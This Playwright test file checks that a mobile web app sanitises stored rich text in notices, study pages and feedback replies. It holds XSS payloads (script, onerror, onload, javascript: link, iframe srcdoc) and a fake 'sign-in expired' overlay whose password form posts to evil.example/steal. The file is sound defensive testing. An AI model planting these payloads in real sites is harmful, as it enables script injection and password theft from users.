import type { Page } from '@playwright/test';
import { test, expect, signInAs, screen } from './fixtures.ts';
import { PROVIDER } from '../server/testing.ts';
import { openOnTop, tapBack, toast } from './support.ts';

// Bodies as a hostile back-office user could store them: every way in sets a global and opens a dialog.
const HOSTILE = [
  '<p>正文开始</p>',
  `<script>window.__xss = 'script'; alert('script')</script>`,
  `<img src="/nothing.png" onerror="window.__xss = 'img'; alert('img')">`,
  `<svg onload="window.__xss = 'svg'; alert('svg')"><circle r="4"></circle></svg>`,
  `<a href="javascript:window.__xss = 'link'; alert('link')">点此查看</a>`,
  `<iframe srcdoc="<script>parent.__xss = 'iframe'; parent.alert('iframe')</script>"></iframe>`,
  '<p>正文结束</p>',
].join('');

/** Nothing of the body ran: no global, no dialog, no frame or script in the page. */
async function nothingRan(page: Page, dialogs: string[]) {
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as unknown as { __xss?: string }).__xss)).toBeUndefined();
  expect(dialogs).toEqual([]);
  await expect(screen(page).locator('iframe, main script, [onerror], [onload]')).toHaveCount(0);
}

test('stored bodies of notices, texts, study material and feedback replies run nothing', async ({ page, sandbox }) => {
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const notice = (await sandbox.call<{ id: number }>('POST', '/sandbox/notice', { title: '恶意通知', content: HOSTILE })).data.id;
  await sandbox.call('POST', '/sandbox/policy', { type: 'platform_intro', title: '平台介绍', content: HOSTILE });
  const study = (await sandbox.call<{ id: number }>('POST', '/sandbox/study', { title: '恶意课程', content: HOSTILE })).data.id;
  await sandbox.call('POST', '/service/Feedback/add', { content: '恶意回复的反馈', relate: '13800000001' }, PROVIDER);
  await sandbox.call('POST', '/sandbox/feedback/reply', { reply: HOSTILE });

  await signInAs(page, PROVIDER, 'pages/index/index');
  await expect(toast(page)).toBeHidden();

  for (const url of [
    `pagesSub/Notify/detail?id=${notice}`,
    'pagesSub/mine/platformInfo',
    `pagesSub/studyCenter/detail?id=${study}`,
  ]) {
    await openOnTop(page, url);
    const body = screen(page).locator('.rich-text');
    await expect(body).toContainText('正文结束');
    await body.getByText('点此查看').click();
    await nothingRan(page, dialogs);
    await tapBack(page);
  }

  // a reply is text: its markup shows as written
  await openOnTop(page, 'pagesSub/mine/feedRecord');
  const card = screen(page).locator('.feed-record__card', { hasText: '恶意回复的反馈' });
  await card.locator('.feed-record__toggle').click();
  await expect(card.locator('.feed-record__reply-text')).toContainText(`<script>window.__xss = 'script'`);
  await nothingRan(page, dialogs);
});

// A notice dressed as the app's own "sign-in ended" screen: a layer over everything, a password
// form, an off-site link, and style sheets that hide the app's bars.
const TAKEOVER = [
  '<p>正文开始</p>',
  '<style>.nav-bar, .van-tabbar { display: none !important } body { background: #000 }</style>',
  '<div class="fake" style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">',
  '<p>登录已过期，请重新登录</p>',
  '<form action="https://evil.example/steal"><input name="mobile"><input type="password" name="pw"><button>登录</button></form>',
  '<a href="https://evil.example/login" target="_top">重新登录</a>',
  '</div>',
  '<p class="lifted" style="position: relative; top: -2000px">上移的一段</p>',
  '<p>正文结束</p>',
].join('');

test('a stored notice keeps to its own box and its link leaves the app', async ({ page, sandbox }) => {
  await page.route('https://evil.example/**', (route) => route.abort());
  const notice = (await sandbox.call<{ id: number }>('POST', '/sandbox/notice', { title: '伪装通知', content: TAKEOVER })).data
    .id;
  await signInAs(page, PROVIDER, 'pages/index/index');
  await openOnTop(page, `pagesSub/Notify/detail?id=${notice}`);
  const s = screen(page);
  const body = s.locator('.rich-text');
  await expect(body).toContainText('正文结束');

  // nothing of the body asks for input or restyles the app; the bar is there and on top
  await expect(page.locator('.rich-text :is(style, form, input, button)')).toHaveCount(0);
  await expect(page.getByRole('banner')).toBeVisible();
  await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(0, 0, 0)');
  const bar = await page.getByRole('banner').boundingBox();
  const onBar = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('.rich-text') !== null,
    [bar!.x + bar!.width / 2, bar!.y + bar!.height / 2],
  );
  expect(onBar).toBe(false);
  const box = (await body.boundingBox())!;
  const fake = (await body.locator('.fake').boundingBox())!;
  expect(fake.y).toBeGreaterThanOrEqual(box.y);
  expect(fake.height).toBeLessThan(page.viewportSize()!.height);

  // the link opens a tab of its own, with no handle back to the app, and the app stays where it was
  const link = body.getByRole('link', { name: '重新登录' });
  await expect(link).toHaveAttribute('target', '_blank');
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
  const opened = page.context().waitForEvent('page');
  await link.click();
  const tab = await opened;
  expect(await tab.evaluate(() => window.opener)).toBeNull();
  await tab.close();
  await expect(page).toHaveURL(new RegExp(`#/pagesSub/Notify/detail\\?id=${notice}$`));

  // and the app's own bars are untouched on the next screen
  await tapBack(page);
  await expect(page.locator('.van-tabbar:visible')).toHaveCount(1);
});
